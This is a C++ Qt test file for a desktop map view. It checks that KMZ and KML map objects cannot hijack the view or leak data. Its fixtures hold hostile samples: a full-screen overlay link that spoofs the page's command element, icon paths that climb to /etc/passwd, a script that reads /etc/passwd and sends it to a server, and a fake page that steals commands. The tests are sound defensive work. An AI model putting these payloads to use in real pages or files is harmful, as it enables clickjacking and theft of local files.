// The map view with the real page, as the program shows it: map objects from a KMZ and a KML whose
// descriptions hold a link laid over the whole map. The popup shows, a click on the link leaves the view
// on the map and reaches no server; a document the view is made to show instead of the map is neither
// polled nor obeyed.
#include <QApplication>
#include <QAuthenticator>
#include <QNetworkProxy>
#include <QDir>
#include <QFile>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineProfile>

#include <csignal>

#include "../support/LocalHttpServer.h"
#include "../support/WidgetPictures.h"
#include "../mapobjects/ZipFixtures.h"
#include "MapPageHarness.h"
#include "MapPopupLinks.h"
#include "common/web/Download.h"
#include "map/page/GoogleMap.h"
#include "map/ui/MapView.h"
#include "mapobjects/MapObject.h"
#include "support/TestMain.h"

namespace quorvel {

namespace {

// A link styled to cover the whole map, written as escaped HTML as a description holds it; its id is
// that of the page's command mailbox.
QByteArray CoveringLink(const QByteArray &href, const QByteArray &text) {
  return "&lt;a href=&quot;" + href +
         "&quot; style=&quot;position:fixed;left:0;top:0;width:100%;height:100%;z-index:100000;display:block;"
         "background:rgba(255,0,0,0.3)&quot; class=&quot;leaflet-pane&quot; id=&quot;command&quot;&gt;" +
         text + "&lt;/a&gt; ";
}

QByteArray Kml(const QByteArray &description) {
  return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<kml xmlns=\"http://www.opengis.net/kml/2.2\"><Document>"
         "<Style id=\"icon\"><IconStyle><Icon><href>files/x.png</href></Icon></IconStyle></Style>"
         "<Style id=\"up\"><IconStyle><Icon><href>../../../../etc/passwd</href></Icon></IconStyle></Style>"
         "<Style id=\"abs\"><IconStyle><Icon><href>/etc/hostname</href></Icon></IconStyle></Style>"
         "<Style id=\"web\"><IconStyle><Icon><href>https://example.invalid/i.png</href></Icon></IconStyle></Style>"
         "<Placemark><name>Trap</name><styleUrl>#icon</styleUrl><description>" +
         description +
         "</description><Point><coordinates>11.575,48.137</coordinates></Point></Placemark></Document></kml>";
}

// What the extracted page would do if the view ever opened it: read a local file and send it away.
QByteArray EvilPage(quint16 port) {
  return "<html><body><script>var s = 'http://127.0.0.1:" + QByteArray::number(port) +
         "'; new Image().src = s + '/opened';"
         " fetch('file:///etc/passwd').then(function (r) { return r.text(); })"
         ".then(function (t) { new Image().src = s + '/leak?' + encodeURIComponent(t); });</script></body></html>";
}

// A page that stands in for the map: its mailbox answers "ok" and holds a command, and every read,
// write or call of the program is reported to the server.
QByteArray ForeignPage() {
  return "<html><body><div id=\"status\">ok</div><div id=\"command\">ASSIGN_MAP_POS_TO_IMAGES,1,2</div><script>"
         "function report(what) { new Image().src = '/' + what; }"
         "['status', 'command', 'error', 'changed', 'zoom_level', 'center_position', 'pos_marker_position']"
         ".forEach(function (id) { var e = document.getElementById(id);"
         " if (!e) { e = document.createElement('div'); e.id = id; document.body.appendChild(e); }"
         " var t = e.textContent; Object.defineProperty(e, 'textContent', {"
         " get: function () { report('read-' + id); return t; },"
         " set: function (v) { report('write-' + id); t = v; } }); });"
         "window.QVM = new Proxy({}, { get: function (o, k) { report('call-' + String(k));"
         " return function () {}; } });</script></body></html>";
}

}  // namespace

class MapViewTest : public QObject {
  Q_OBJECT

  QTemporaryDir FFiles;
  test::TLocalHttpServer FServer;
  std::unique_ptr<TMapView> FView;
  QList<QUrl> FLinks;
  QStringList FCommands;

  TGoogleMap &Map() { return FView->Map(); }

  QString Eval(const QString &script) {
    QVariant value;
    bool done = false;
    FView->page()->runJavaScript(script, [&](const QVariant &result) {
      value = result;
      done = true;
    });
    return QTest::qWaitFor([&] { return done; }, kPageWaitMs) ? value.toString() : QString();
  }

  // Empty when the map page is ready; else why not, with the map's log.
  QString WaitReady() {
    if (QTest::qWaitFor([&] { return Map().IsReady() || Map().IsErrorPageShown(); }, kPageWaitMs) && Map().IsReady())
      return {};
    QStringList why{Map().IsErrorPageShown() ? QStringLiteral("the error page is shown")
                                             : QStringLiteral("the page was not ready in time"),
                    QStringLiteral("view at ") + FView->url().toString()};
    for (const auto &item : Map().Log()) why << item->DisplayText();
    return why.join(QStringLiteral("\n"));
  }

  // Shows the object's popup as a click on it does and returns its links' hrefs ("" for a link without one).
  QStringList ShowPopup(int id) {
    Eval(OpenObjectPopupScript(id));
    QTest::qWait(300);
    return Eval(QStringLiteral("Array.prototype.map.call(document.querySelectorAll('.leaflet-popup-content a'),"
                               " function (a) { return a.getAttribute('href') || ''; }).join('\\n')"))
        .split(QLatin1Char('\n'));
  }

  // Clicks the centre of the popup's link with the index, as a user would.
  void ClickLink(int index) {
    const QStringList centre =
        Eval(QStringLiteral("(function () { var r = document.querySelectorAll('.leaflet-popup-content a')[%1]"
                            ".getBoundingClientRect(); return Math.round(r.left + r.width / 2) + ',' +"
                            " Math.round(r.top + r.height / 2); })()")
                 .arg(index))
            .split(QLatin1Char(','));
    QVERIFY(centre.size() == 2);
    QTest::mouseClick(FView->focusProxy(), Qt::LeftButton, {}, QPoint(centre[0].toInt(), centre[1].toInt()));
    QTest::qWait(1500);
  }

  // The view still shows the map page, ready, and no request reached the server.
  void ExpectTheMapStays() {
    QCOMPARE(FView->url(), Map().PageUrl());
    QVERIFY(Map().IsReady());
    QVERIFY(!Map().IsErrorPageShown());
    QCOMPARE(Eval(QStringLiteral("document.getElementById('status').textContent")), QStringLiteral("ok"));
    QVERIFY2(FServer.Requests.isEmpty(), FServer.Requests.join(' ').constData());
    QVERIFY2(FCommands.isEmpty(), qPrintable(FCommands.join(u' ')));
  }

 private Q_SLOTS:
  void initTestCase() {
    TMapView::RestrictToLocalAddresses();
    TMapView::Profile()->installUrlSchemeHandler("qvtile", new TTileSchemeHandler(TMapView::Profile()));
    FView = std::make_unique<TMapView>(QStringLiteral("0.1.0 (Build 1)"), 48.137, 11.575, 15,
                                       QStringLiteral(QUORVEL_BIN_DIR "/map/map.html"));
    FView->resize(800, 600);
    FView->show();
    FView->OnLinkClicked = [this](const QUrl &url) { FLinks.append(url); };
    Map().OnCommand = [this](TMapToolCommandType type, const QByteArray &params) {
      FCommands.append(MapToolCommandTypeToString(type) + QLatin1Char(',') + QString::fromUtf8(params));
    };
    FView->LoadMap(QStringLiteral(QUORVEL_BIN_DIR "/map/map.html"));
    const QString notReady = WaitReady();
    QVERIFY2(notReady.isEmpty(), qPrintable(notReady));
    QVERIFY(Map().SetMainLayer(0, QStringLiteral("Test tiles"), QStringLiteral("qvtile://tiles/{z}/{x}/{y}.png"),
                               QStringLiteral("{maxZoom: 19}")));
  }

  // The link names a page packed in the KMZ; its href is no web address, so the popup keeps the link
  // text only, and the KML's references point into the unpacked folder or are gone.
  void aKmzLinkToAPackedPageOpensNothing() {
    const QString archive = FFiles.filePath(QStringLiteral("trap.kmz"));
    QVERIFY(test::MakeZip(archive, {{"doc.kml", Kml(CoveringLink("files/evil.html", "Packed page"))},
                                    {"files/evil.html", EvilPage(FServer.Port())},
                                    {"files/x.png", "png"}}));
    TMapObject object(1, true, {}, archive, nullptr, {}, QStringLiteral("Trap"), -1);
    const QString content = object.GetContent();
    const QString folder = object.TemporaryFolder();
    QVERIFY2(content.contains(QStringLiteral("<href>") + folder + QStringLiteral("files/x.png</href>")), qPrintable(content));
    QVERIFY(QFile::exists(folder + QStringLiteral("files/x.png")));
    QVERIFY(!content.contains(QStringLiteral("etc/passwd")) && !content.contains(QStringLiteral("/etc/hostname")));
    QVERIFY(content.contains(QStringLiteral("<href>https://example.invalid/i.png</href>")));
    // The description is text to KML: the link in it stays as written.
    QVERIFY2(content.contains(QStringLiteral("files/evil.html")), qPrintable(content));
    QVERIFY(!content.contains(folder + QStringLiteral("files/evil.html")));

    QVERIFY(Map().AddCustomObject(1, object.Name(), object.Color(), content));
    QCOMPARE(ShowPopup(1), QStringList{QString()});
    QCOMPARE(Eval(QStringLiteral("document.querySelector('.leaflet-popup-content a').textContent")),
             QStringLiteral("Packed page"));
    SaveWidgetPicture(FView.get(), QStringLiteral("map-view-kmz-popup"));
    ClickLink(0);
    QVERIFY(FLinks.isEmpty());
    ExpectTheMapStays();
    Map().RemoveCustomObject(1);
  }

  // A KML with a page beside it and a link to a web address: the popup shows both links without their
  // covering style; the web address goes to the desktop's browser, never into the view.
  void aKmlLinkToAWebAddressLeavesTheMapInPlace() {
    QDir().mkpath(FFiles.filePath(QStringLiteral("plain")));
    const QString kml = FFiles.filePath(QStringLiteral("plain/trap.kml"));
    const QByteArray remote = FServer.Url(QStringLiteral("/remote")).toUtf8();
    QFile file(kml);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(Kml(CoveringLink(remote, "Web page") + CoveringLink("evil.html", "Beside")));
    file.close();
    QFile evil(FFiles.filePath(QStringLiteral("plain/evil.html")));
    QVERIFY(evil.open(QIODevice::WriteOnly));
    evil.write(EvilPage(FServer.Port()));
    evil.close();

    TMapObject object(2, true, {}, kml, nullptr, {}, QStringLiteral("Trap"), -1);
    QVERIFY(Map().AddCustomObject(2, object.Name(), object.Color(), object.GetContent()));
    QCOMPARE(ShowPopup(2), (QStringList{QString::fromUtf8(remote), QString()}));
    QCOMPARE(Eval(QStringLiteral("String(document.querySelectorAll('.leaflet-popup-content [style],"
                                 " .leaflet-popup-content [class], .leaflet-popup-content [id]').length)")),
             QStringLiteral("0"));
    SaveWidgetPicture(FView.get(), QStringLiteral("map-view-kml-popup"));
    ClickLink(0);
    QCOMPARE(FLinks, QList<QUrl>{QUrl(QString::fromUtf8(remote))});
    ExpectTheMapStays();
    ClickLink(1);
    QCOMPARE(FLinks.size(), 1);
    ExpectTheMapStays();
    // The page's own mailbox is still the one the program reads.
    QCOMPARE(Eval(QStringLiteral("document.getElementById('command').parentNode.id")), QStringLiteral("mailbox"));
    Map().RemoveCustomObject(2);
  }

  // Made to show another document, the view reads nothing of it, runs nothing in it and takes no command
  // from it: the error page replaces it. With polling on, the next poll finds the other address before
  // the document has even come; with polling off, the document loads whole and its completion is met.
  void anotherDocumentGetsNoPollAndGivesNoCommand() {
    FServer.Responses["/foreign"] = test::TLocalHttpServer::Ok(ForeignPage(), "text/html");
    for (const bool polling : {false, true}) {
      const QString trace = polling ? QStringLiteral("polling") : QStringLiteral("not polling");
      FServer.Requests.clear();
      FView->SetPolling(polling);
      FView->setUrl(QUrl(FServer.Url(QStringLiteral("/foreign"))));
      QVERIFY2(QTest::qWaitFor([&] { return Map().IsErrorPageShown(); }, kPageWaitMs), qPrintable(trace));
      if (!polling) QCOMPARE(FServer.Requests.value(0), QByteArray("/foreign"));
      FView->SetPolling(true);
      QTest::qWait(2000);
      QVERIFY2(FCommands.isEmpty(), qPrintable(trace));
      for (const QByteArray &request : FServer.Requests)
        QVERIFY2(!request.startsWith("/read-") && !request.startsWith("/write-") && !request.startsWith("/call-"),
                 qPrintable(trace + QLatin1Char(' ') + QString::fromUtf8(request)));
      QVERIFY(!Map().WantsPolling());
      QVERIFY(!Map().SetZoomLevel(3));
      QCOMPARE(FView->url(), QUrl::fromLocalFile(FView->ErrorPageFile()));

      // Loading the map again brings it back.
      FView->LoadMap(QStringLiteral(QUORVEL_BIN_DIR "/map/map.html"));
      const QString notReady = WaitReady();
      QVERIFY2(notReady.isEmpty(), qPrintable(notReady));
    }
  }

  // The application's proxy, set once for the whole program, carries the user and password to the
  // program's downloads (languages, translations); the view answers the page's proxy question with the
  // proxy it is given and leaves the application's proxy as it is.
  void proxyCredentialsReachTheDownloadsAndThePage() {
    test::TLocalHttpServer proxy;
    proxy.ProxyCredentials = QByteArray("anna:s3cret");
    proxy.AnyBody = QByteArray("msgid");
    struct Case {
      const char *password;
      bool downloaded;
    } cases[] = {{"s3cret", true}, {"wrong", false}};
    for (const Case &c : cases) {
      const TProxy inEffect{QStringLiteral("127.0.0.1"), proxy.Port(), QStringLiteral("anna"), QString::fromLatin1(c.password)};
      ApplyApplicationProxy(inEffect);
      FView->SetProxy(inEffect);
      QByteArray text;
      QCOMPARE(DownloadText(QStringLiteral("http://quorvel.test/languages/de.po"), text, 10000), c.downloaded);
      QCOMPARE(text.trimmed() == "msgid", c.downloaded);
      QVERIFY(!proxy.Requests.isEmpty());
      QCOMPARE(proxy.Requests.last(), QByteArray("http://quorvel.test/languages/de.po"));

      QAuthenticator question;
      Q_EMIT FView->page()->proxyAuthenticationRequired(QUrl(QStringLiteral("http://quorvel.test/")), &question,
                                                        QStringLiteral("127.0.0.1"));
      QCOMPARE(question.user(), QStringLiteral("anna"));
      QCOMPARE(question.password(), QString::fromLatin1(c.password));
    }
    ApplyApplicationProxy(TProxy{});
    FView->SetProxy(TProxy{QStringLiteral("127.0.0.1"), proxy.Port(), QStringLiteral("bert"), QString()});
    QCOMPARE(QNetworkProxy::applicationProxy().type(), QNetworkProxy::NoProxy);
    FView->SetProxy(TProxy{});
  }

  // A page process that dies (killed for memory, crashed) leaves the error page, not a window waiting
  // for ever on markers the page will never take; loading the map again brings it back.
  void aPageProcessThatDiesGivesTheErrorPage() {
    const qint64 renderer = FView->page()->renderProcessPid();
    QVERIFY(renderer > 0);
    TGooglePhotoMarker marker;
    marker.Id = 1;
    marker.Position = {48.137, 11.575};
    Map().QueuePhotoMarkers({marker});
    QVERIFY(!FView->IsSettled());
    QCOMPARE(::kill(static_cast<pid_t>(renderer), SIGKILL), 0);
    QVERIFY(QTest::qWaitFor([&] { return Map().IsErrorPageShown(); }, kPageWaitMs));
    QVERIFY(FView->IsSettled());
    QVERIFY(!Map().IsReady());
    QVERIFY(QTest::qWaitFor([&] { return FView->url() == QUrl::fromLocalFile(FView->ErrorPageFile()); }, kPageWaitMs));
    FView->LoadMap(QStringLiteral(QUORVEL_BIN_DIR "/map/map.html"));
    const QString notReady = WaitReady();
    QVERIFY2(notReady.isEmpty(), qPrintable(notReady));
    QVERIFY(QTest::qWaitFor([&] { return FView->IsSettled(); }, kPageWaitMs));
    QVERIFY(Map().SetMainLayer(0, QStringLiteral("Test tiles"), QStringLiteral("qvtile://tiles/{z}/{x}/{y}.png"),
                               QStringLiteral("{maxZoom: 19}")));
  }

  // The map asked for again in the turn in which the error page was asked for: whatever the browser
  // still reports of the error page's load is not the map's; the map comes back and stays usable.
  void theMapAskedForBeforeTheErrorPageLoadedComesBack() {
    bool askedAgain = false;
    const auto again = connect(FView->page(), &QWebEnginePage::renderProcessTerminated, this, [&] {
      QVERIFY(Map().IsErrorPageShown());
      FView->LoadMap(QStringLiteral(QUORVEL_BIN_DIR "/map/map.html"));
      askedAgain = true;
    });
    QCOMPARE(::kill(static_cast<pid_t>(FView->page()->renderProcessPid()), SIGKILL), 0);
    const bool ended = QTest::qWaitFor([&] { return askedAgain; }, kPageWaitMs);
    disconnect(again);
    QVERIFY(ended);
    const QString notReady = WaitReady();
    QVERIFY2(notReady.isEmpty(), qPrintable(notReady));
    QVERIFY(QTest::qWaitFor([&] { return FView->IsSettled(); }, kPageWaitMs));
    QCOMPARE(FView->url(), Map().PageUrl());
    QVERIFY(Map().SetZoomLevel(12));
    QVERIFY(!Map().IsErrorPageShown());
  }

  void cleanupTestCase() { FView.reset(); }
};

}  // namespace quorvel

QUORVEL_TEST_CUSTOM_MAIN(MapViewTest, quorvel::RunMapPageTest<quorvel::MapViewTest>)

#include "MapViewTest.moc"
